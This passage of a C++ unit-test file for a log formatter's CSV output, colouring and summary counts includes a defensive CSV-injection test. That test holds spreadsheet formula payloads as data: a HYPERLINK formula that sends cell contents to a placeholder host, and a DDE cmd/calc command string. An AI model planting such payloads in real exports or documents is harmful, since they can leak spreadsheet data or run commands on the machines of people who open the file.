        for (size_t length : {2u, 15u, 16u, 17u, 31u, 32u, 33u, 40u}) {
            // From the second byte on: a leading tab would make the cell a formula's.
            for (size_t at = 1; at < length; ++at) {
                const std::string cell = std::string(at, 'a') + c.byte + std::string(length - at - 1, 'b');
                const std::string shown = std::string(at, 'a') + c.escaped + std::string(length - at - 1, 'b');
                EXPECT_EQ(rendered(escaped, {cell, "z"}), (c.quoted ? "\"" + shown + "\"" : shown) + ",z\r\n")
                    << c.escaped << " at " << at << " of " << length;
            }
        }
    }
}

// A text cell that a spreadsheet would run as a formula gets a leading
// quote (OWASP's advice for CSV injection); a number stays a number, and
// --raw keeps every cell as it is.
TEST(CsvOutputTest, CellsThatWouldBeFormulasAreDefused) {
    const struct {
        std::string cell, escaped, raw;
    } cases[] = {
        {"=HYPERLINK(\"http://x.example/?\"&A1,\"open\")", "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"open\"\")\"",
         "\"=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"open\"\")\""},
        {"+1+1", "'+1+1", "+1+1"},
        {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0", "-2+3+cmd|' /C calc'!A0"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)", "@SUM(A1:A9)"},
        {"\t=1", "\"'\t=1\"", "\"\t=1\""},
        {"\r=1", "'\\r=1", "\"\r=1\""},
        {"-", "'-", "-"},
        {"-1.", "'-1.", "-1."},
        {"-.5", "'-.5", "-.5"},
        {"--1", "'--1", "--1"},
        {"-1e5", "'-1e5", "-1e5"},
        {"+1,5", "\"'+1,5\"", "\"+1,5\""},
        // Plain numbers, and formula characters after the first.
        {"-12", "-12", "-12"},
        {"+3.5", "+3.5", "+3.5"},
        {"-0.25", "-0.25", "-0.25"},
        {"1797892800000", "1797892800000", "1797892800000"},
        {"a=b", "a=b", "a=b"},
        {" =1", " =1", " =1"},
        {"", "", ""},
    };
    CsvForm escaped(nullptr, false), raw(nullptr, true);
    for (const auto &c : cases) {
        EXPECT_EQ(rendered(escaped, {c.cell, "x"}), c.escaped + ",x\r\n") << c.cell;
        EXPECT_EQ(rendered(raw, {c.cell, "x"}), c.raw + ",x\r\n") << c.cell << " (raw)";
    }
}

TEST(CsvOutputTest, ColumnsFollowTheFieldsWithTheBodyLast) {
    // The argument is a set of bits, so the order in which they are named here has no effect. TEXT
    // is named first and still comes last.
    EXPECT_EQ(csvColumns(ORVOLOG_FMT_TEXT | ORVOLOG_FMT_TIME | ORVOLOG_FMT_WHO | ORVOLOG_FMT_SEVERITY |
                         ORVOLOG_FMT_CONTEXT_TOKEN),
              (std::vector<uint32_t>{ORVOLOG_FMT_TIME, ORVOLOG_FMT_SEVERITY, ORVOLOG_FMT_WHO, ORVOLOG_FMT_CONTEXT_TOKEN,
                                     ORVOLOG_FMT_TEXT}));
    EXPECT_EQ(csvColumns(ORVOLOG_FMT_DATE | ORVOLOG_FMT_UMI), (std::vector<uint32_t>{ORVOLOG_FMT_DATE, ORVOLOG_FMT_UMI}));
    EXPECT_TRUE(csvColumns(0).empty());
}

// The reader is the build machine's Python, a Linux program that a test
// under Wine cannot start.
#if !defined(_WIN32)
// Runs Python's csv module over a file; its rows, as JSON.
std::string readWithPython(const std::string &path) {
    // popen passes this to the shell, which splits it at the spaces into the interpreter, the
    // script and the file to read.
    const std::string command = std::string(ORVOLOG_PYTHON) + " " + ORVOLOG_READ_CSV_SCRIPT + " " + path;
    std::FILE *pipe = popen(command.c_str(), "r");
    EXPECT_NE(pipe, nullptr) << command;
    // EXPECT_NE records the failure but does not leave the function, so the null pipe must be
    // turned away here before it is read.
    if (pipe == nullptr) return {};
    std::string out;
    char buffer[4096];
    // Reads until the end of the output before pclose waits for the child, which could otherwise
    // block on a full pipe. Appending by count keeps any NUL bytes.
    for (size_t got; (got = std::fread(buffer, 1, sizeof buffer, pipe)) > 0;) out.append(buffer, got);
    EXPECT_EQ(pclose(pipe), 0) << command << " gave " << out;
    return out;
}

// Python's csv module reads back every cell, escaped or raw; escaped, each
// record is one physical row.
TEST(CsvOutputTest, PythonsCsvModuleReadsBackEveryCell) {
    const std::string fffd = "\xEF\xBF\xBD";
    const std::vector<std::vector<std::string>> rows = {
        {"date", "time", "severity", "text"},
        {"2026-12-21", "22:40:00.000", "Warning", "Disk full, \"C:\" at 99%"},
        {"", "a\nb", "c\r\nd", "e\rf"},
        {"\x1b[31m", "tab\there", "  spaced  ", "Gr\xC3\xBC\xC3\x9F" "e \xF0\x9F\x98\x80"},
        {"\xFF", "x\xC3", "\"", ","},
        {"=1+1", "-5", "@x", "a\u202Eb"},
    };
    const std::vector<std::vector<std::string>> escapedRows = {
        rows[0],
        rows[1],
        {"", "a\\nb", "c\\r\\nd", "e\\rf"},
        {"\\x1B[31m", "tab\there", "  spaced  ", rows[3][3]},
        {"\\xFF", "x\\xC3", "\"", ","},
        {"'=1+1", "-5", "'@x", "a\\u202Eb"},
    };
    std::vector<std::vector<std::string>> rawRows = rows;
    rawRows[4] = {fffd, "x" + fffd, "\"", ","};
    // Native text in another code page goes through the converter.
    const std::vector<std::string_view> native = {"Sch\xE4" "dlich", "\xA4", "plain", "\xFC,\xFC"};
    const std::vector<std::string> nativeRead = {"Sch\xC3\xA4" "dlich", "\xC2\xA4", "plain", "\xC3\xBC,\xC3\xBC"};
    for (const bool isRaw : {false, true}) {
        CsvForm form(nullptr, isRaw), fromNative(latin1ToUtf8, isRaw);
        std::string csv;
        for (const auto &row : rows) form.render(std::vector<std::string_view>(row.begin(), row.end()), &csv);
        fromNative.render(native, &csv);
        std::vector<std::vector<std::string>> expected = isRaw ? rawRows : escapedRows;
        expected.push_back(nativeRead);
        if (!isRaw) {
            EXPECT_EQ(std::count(csv.begin(), csv.end(), '\n'), static_cast<long>(expected.size())) << csv;
        }

        TempDir dir;
        const std::string path = dir.write("out.csv", csv);
        simdjson::dom::parser parser;
        simdjson::dom::array read;
        const std::string json = readWithPython(path);
        ASSERT_EQ(parser.parse(json).get(read), simdjson::SUCCESS) << json;
        std::vector<std::vector<std::string>> cells;
        for (simdjson::dom::element row : read) {
            cells.emplace_back();
            const simdjson::dom::array rowCells = row.get_array().value();
            for (simdjson::dom::element cell : rowCells) cells.back().emplace_back(std::string_view(cell));
        }
        EXPECT_EQ(cells, expected) << (isRaw ? "raw" : "escaped");
    }
}
#endif

// ---- Colour -----------------------------------------------------------------

TEST(ColorTest, DecisionFollowsModeTerminalNoColorAndTerm) {
    // Always and Never decide alone, whatever the other three say. Auto needs a terminal, a
    // NO_COLOR that is unset or empty, and a TERM other than "dumb"; an unset TERM does not stand
    // in the way.
    const struct {
        ColorMode mode;
        bool terminal;
        const char *noColor, *term;
        bool wanted;
    } cases[] = {
        {ColorMode::Auto, true, nullptr, "xterm-256color", true},
        {ColorMode::Auto, true, nullptr, nullptr, true},
        {ColorMode::Auto, false, nullptr, "xterm", false},
        {ColorMode::Auto, true, "1", "xterm", false},
        {ColorMode::Auto, true, "", "xterm", true},  // NO_COLOR counts only when it holds something
        {ColorMode::Auto, true, nullptr, "dumb", false},
        {ColorMode::Always, false, "1", "dumb", true},
        {ColorMode::Never, true, nullptr, "xterm", false},
    };
    for (const auto &c : cases)
        EXPECT_EQ(colorWanted(c.mode, c.terminal, c.noColor, c.term), c.wanted)
            << static_cast<int>(c.mode) << " terminal " << c.terminal << " NO_COLOR " << (c.noColor ? c.noColor : "unset")
            << " TERM " << (c.term ? c.term : "unset");
}

TEST(ColorTest, ColoursBySeverityTypeAndOutcomeWithoutChangingTheText) {
    // For type 4 the outcome decides: 0 is green, anything else, negative included, is red. For
    // the other types an error severity outranks the dim look of debug, and a severity outside the
    // known range gets no colour.
    const struct {
        const char *what;
        int32_t type;
        std::optional<int32_t> severity;
        int32_t outcome;
        const char *color;
    } cases[] = {
        {"emergency", 2, 4, 0, "\x1b[1;31m"},  {"critical", 2, 3, 0, "\x1b[1;31m"}, {"error", 2, 2, 0, "\x1b[31m"},
        {"warning", 2, 1, 0, "\x1b[33m"},      {"info", 2, 0, 0, ""},               {"no severity", 2, {}, 0, ""},
        {"debug", 0, {}, 0, "\x1b[2m"},        {"debug with an error", 0, 2, 0, "\x1b[31m"},
        {"audit SUCCESS", 4, {}, 0, "\x1b[32m"}, {"audit FAIL", 4, {}, 1, "\x1b[31m"},
        {"audit FAIL, negative", 4, 2, -5, "\x1b[31m"}, {"context", 3, {}, 0, ""}, {"out-of-range severity", 2, 9, 0, ""},
    };
    // The text contains a real ESC byte, which must pass through untouched: colouring puts codes
    // around the line and does not look inside it.
    const std::string line = "2026-12-21 [Application] Disk \x1b-free text";
    for (const auto &c : cases) {
        RecordView record;
        record.type = c.type;
        record.severity = c.severity;
        record.auditOutcome = c.outcome;
        EXPECT_EQ(colorOf(record), c.color) << c.what;
        const std::string shown = colored(line, record);
        // A record without a colour gets no reset code either, so its line stays byte for byte the
        // same.
        const std::string expected = *c.color == '\0' ? line : c.color + line + "\x1b[0m";
        EXPECT_EQ(shown, expected) << c.what;
    }
}

// ---- Summary ----------------------------------------------------------------

TEST(SummaryTest, CountsByTypeAndSeverity) {
    Summary summary;
    // These totals are set by hand; countParsed() below supplies the two breakdowns. The numbers
    // agree: 6 shown, 2 filtered out and 1 unparsed make 9 read, and the 8 records that parsed are
    // the rows of the table.
    summary.read = 9;
    summary.shown = 6;
    summary.filteredOut = 2;
    summary.parseFailed = 1;
    summary.renderFailed = 1;
    const struct {
        int32_t type;
        std::optional<int32_t> severity;
    } parsed[] = {{2, 0}, {2, 0}, {2, 1}, {2, 4}, {2, 7}, {0, {}}, {4, {}}, {5, {}}};
    for (const auto &p : parsed) {
        RecordView record;
        record.type = p.type;
        record.severity = p.severity;
        summary.countParsed(record);
    }
    // Both breakdowns add up to 8. Severity 7 is counted under "other", and the three records
    // without a severity under "none", not under info, whose value is 0.
    EXPECT_EQ(summary.text("orvolog-format"),
              "orvolog-format: records: 9 read, 6 shown, 2 filtered out, 1 failed to parse, 1 failed to render\n"
              "orvolog-format: by type: debug 1, diagnostic 0, application 5, context 0, audit 1, unlabelled 1\n"
              "orvolog-format: by severity: info 2, warning 1, error 0, critical 0, emergency 1, other 1, none 3\n");
}

}  // namespace
